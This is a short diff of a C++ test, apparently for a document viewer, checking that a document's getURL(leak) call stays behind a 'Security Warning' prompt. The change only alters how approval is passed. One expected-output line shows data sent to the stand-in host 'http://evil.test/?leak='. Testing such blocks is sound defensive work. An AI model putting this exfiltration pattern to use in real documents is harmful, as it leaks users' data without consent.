@@ -84,8 +84,8 @@ TEST_F(DocLinks, WhatADocumentReadsGoesNowhereElseUnasked) {
   EXPECT_THAT(refused.err, HasSubstr("Security Warning"));
   EXPECT_THAT(refused.err, Not(HasSubstr("not opened")));
 
-  const ProcessResult approved =
-      ExpectInDocument({rows[0], {"getURL(leak)", "undefined"}}, {"--answer", "Yes"});
+  const ProcessResult approved = ExpectInDocument({rows[0], {"getURL(leak)", "undefined"}},
+                                                  {"--answer-for", "Security Warning=Yes"});
   EXPECT_THAT(approved.err, HasSubstr("URL: http://evil.test/?leak="));
 }
 
